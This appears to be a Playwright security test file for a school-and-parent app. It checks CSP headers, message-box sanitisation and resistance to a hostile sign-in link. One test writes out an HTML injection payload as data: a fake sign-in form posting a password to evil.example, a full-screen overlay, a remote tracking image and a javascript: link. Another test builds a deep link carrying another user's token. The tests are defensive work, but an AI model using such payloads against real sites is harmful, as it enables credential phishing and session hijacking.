import { expect, type Page } from '@playwright/test';
import { CONTROL, hashPath, noSeriousFindings, shotsIn, signIn, sizes, standIn, test, tokenFor } from './screens';
import { appServices } from '../src/test-support/browser';

// Hostile links and a shared tablet: a tapped link or a link from outside never swaps the signed-in
// user behind their back.
const shot = shotsIn('security');

async function signedInAs(page: Page): Promise<string> {
  const qm = await appServices(page);
  return qm.evaluate((s) => s.$facility.getSync()?.currentUser?.username ?? '');
}

test.beforeEach(async ({ request }) => {
  await request.post(`${standIn}/__control/reset`, CONTROL);
});

test('the pages carry the content policy, in the page and as the server sends them', async ({ page, request }) => {
  for (const address of ['index.html', 'docviewer/index.html']) {
    const answer = await request.get(address);
    const header = answer.headers()['content-security-policy'] ?? '';
    expect(header).toMatch(/script-src 'self';/);
    expect(header).toMatch(/frame-ancestors 'self'/);
    expect(answer.headers()['x-content-type-options']).toBe('nosniff');
    await page.goto(address);
    const meta = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    expect(meta).toMatch(/script-src 'self'; .*object-src 'none'; base-uri 'none'/);
  }
});

test("a server's text in a message box draws no form, overlay or remote picture", async ({ page, context }) => {
  let remote = 0;
  await context.route('https://evil.example/**', (route) => {
    remote += 1;
    return route.fulfill({ status: 204 });
  });
  await page.setViewportSize(sizes[0].viewport);
  await page.addInitScript(() => localStorage.setItem('qm.e2e', '1'));
  await page.goto('index.html');
  await signIn(page, 'ann.lee');
  const qm = await appServices(page);
  // What a push text or a server's error message could carry.
  await qm.evaluate((s) => {
    s.$messageBox.open(
      'Alert',
      '<b>Session ended.</b><hr/><form action="https://evil.example/"><input type="password" name="p"><button>Sign in</button></form>' +
        '<div style="position:fixed;inset:0;z-index:9999;background:white">Sign in again</div><img src="https://evil.example/t.png" alt="">' +
        '<a href="javascript:alert(1)">details</a>',
      { oktext: 'Ok' },
    );
  });
  const box = page.getByTestId('message-box');
  await expect(box).toContainText('Session ended.');
  await expect(box.locator('form, input, button:not(.tb-msgbox__footer button), img, [style], a[href^="javascript"]')).toHaveCount(0);
  await expect(box.locator('b, hr')).toHaveCount(2);
  await noSeriousFindings(page, 'message box');
  await shot(page, 'phone', 'message-box-text');
  await box.getByRole('button', { name: 'Ok' }).click();
  expect(remote).toBe(0);
});

for (const size of sizes) {
  test.describe(`at ${size.name} size`, () => {
    test.use({ viewport: size.viewport });

    test("a parent's sign-in link, tapped or followed, leaves the teacher signed in", async ({ page, request }) => {
      const errors: string[] = [];
      page.on('pageerror', (e) => errors.push(e.message));
      const parentToken = await tokenFor(request, 'maria.diaz');
      const hostile = `tamberly://#/login?u=maria.diaz&k=${encodeURIComponent(parentToken)}`;
      await page.addInitScript(() => localStorage.setItem('qm.e2e', '1'));
      await page.goto('index.html');
      await signIn(page, 'ann.lee');
      await expect.poll(() => hashPath(page)).toBe('/dashboard');

      // A parent's event as the teacher reads it, with the link in it.
      const qm = await appServices(page);
      await qm.evaluate((s, url) => {
        s.$appstate.showEvent({ eventType: { name: 'Note' }, child: { firstName: 'Leo' }, user: { firstName: 'Maria', lastName: 'Diaz' }, timeOccurred: 'Jan 1, 2027 9:00:00 AM', notes: 'See this', links: [{ label: 'Our photos', url }] });
      }, hostile);
      await expect(page.getByTestId('event-popup')).toBeVisible();
      await page.getByTestId('render-link').click();
      await expect(page.getByText("This link can't be opened")).toBeVisible();
      expect(hashPath(page)).toBe('/dashboard');
      expect(await signedInAs(page)).toBe('ann.lee');
      await shot(page, size.name, 'link-refused');

      // The same link followed from outside the app: the app asks, and No keeps Ann.
      await page.goto(`index.html#/login?u=maria.diaz&k=${encodeURIComponent(parentToken)}`);
      const box = page.getByTestId('message-box');
      await expect(box).toContainText('Sign in as someone else?');
      await expect(box).toContainText('ann.lee');
      expect(page.url()).not.toContain(parentToken);
      await noSeriousFindings(page, 'switch question');
      await shot(page, size.name, 'switch-question');
      await box.getByRole('button', { name: 'No' }).click();
      await expect.poll(() => hashPath(page)).toBe('/dashboard');
      expect(await signedInAs(page)).toBe('ann.lee');

      await page.reload();
      await expect.poll(() => hashPath(page)).toBe('/dashboard');
      expect(await signedInAs(page)).toBe('ann.lee');
      expect(errors).toEqual([]);
    });
  });
}
